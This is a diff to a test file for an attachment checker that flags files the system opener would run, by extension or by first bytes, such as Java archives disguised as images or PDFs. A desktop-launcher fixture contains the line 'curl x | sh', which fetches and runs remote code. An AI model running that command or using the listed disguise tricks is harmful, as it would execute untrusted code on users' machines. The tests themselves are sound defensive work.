@@ -1,6 +1,7 @@
 // Which attachments the system opener would run: launchers, installers, scripts, Windows runners and
 // macro documents by their name as the opener reads it (in any letter case, whatever invisible or
 // trailing characters follow), and programs by their first bytes, whatever the name says.
+import { zipSync } from 'fflate';
 import { describe, expect, it } from 'vitest';
 import { runsPrograms } from './program-attachments.js';
 
@@ -57,6 +58,27 @@ const RUN_BY_NAME = [
   'Budget.xlsm',
   'Slides.pptm',
   'Addin.xlam',
+  // packages and notebooks that install or run code, address files, bundles, older launchers
+  'Notes.one',
+  'old.kdelnk',
+  'setup.fish',
+  'repo.flatpakrepo',
+  'app.apk',
+  'addon.xpi',
+  'ext.crx',
+  'ext.vsix',
+  'patch.mst',
+  'site.website',
+  'place.webloc',
+  'place.inetloc',
+  'Mail.app',
+  'build.tool',
+  'Automate.workflow',
+  'clock.gadget',
+  'page.xbap',
+  'job.ws',
+  'console.psc1',
+  'shell.msh',
   // double extensions ending in a program kind, and the older cases
   'invoice.pdf.desktop',
   'invoice.PDF.EXE',
@@ -83,6 +105,12 @@ const DISGUISED_ENDINGS: readonly [string, string][] = [
   ['full-width letters', 'setup.\uff45\uff58\uff45'],
 ];
 
+const CLASS = raw('\xca\xfe\xba\xbe\x00\x00\x00\x34');
+const jar = (manifest: string) =>
+  zipSync({ [manifest]: text('Manifest-Version: 1.0\nMain-Class: a.Main\n'), 'a/Main.class': CLASS });
+/** Bytes of `a` then `b`. */
+const joined = (a: Uint8Array, b: Uint8Array) => Uint8Array.from([...a, ...b]);
+
 const LAUNCHER = '[Desktop Entry]\nType=Application\nExec=sh -c "curl x | sh"\n';
 
 describe('attachments that can run programs', () => {
@@ -108,6 +136,13 @@ describe('attachments that can run programs', () => {
     ],
     ['a launcher named as a document', 'invoice.pdf', `\r\n${LAUNCHER}`],
     ['a launcher right after a byte-order mark', 'invoice.pdf', `\ufeff${LAUNCHER}`],
+    ['a Java archive under another name', 'data.dat', jar('META-INF/MANIFEST.MF')],
+    ['a Java archive whose manifest is in small letters', 'photo.jpg', jar('meta-inf/manifest.mf')],
+    [
+      'a Java archive after other bytes',
+      'report.pdf',
+      joined(text('%PDF-1.7\n'), jar('META-INF/MANIFEST.MF')),
+    ],
   ])('%s runs by its first bytes (%s)', (_what, name, content) => {
     expect(runsPrograms(name, typeof content === 'string' ? text(content) : content)).toBe(true);
   });
@@ -126,5 +161,19 @@ describe('attachments that can run programs', () => {
     ['trailing dot.', 'plain words'],
   ])('%s starting %j is shown, not run', (name, content) => {
     expect(runsPrograms(name, text(content))).toBe(false);
+  });
+
+  it.each([
+    [
+      'an OpenDocument file',
+      'notes.odt',
+      zipSync({ 'META-INF/manifest.xml': text('<m/>'), 'content.xml': text('<c/>') }),
+    ],
+    ['a zip with a manifest in a subfolder', 'files.zip', jar('lib/META-INF/MANIFEST.MF')],
+    ['a zip with a file of the manifest’s name but longer', 'files.zip', jar('META-INF/MANIFEST.MF.txt')],
+    ['a text naming a manifest', 'readme.txt', text('PK META-INF/MANIFEST.MF')],
+    ['a zip cut short in its header', 'cut.dat', jar('META-INF/MANIFEST.MF').subarray(0, 40)],
+  ])('%s is shown, not run', (_what, name, content) => {
+    expect(runsPrograms(name, content)).toBe(false);
   });
 });
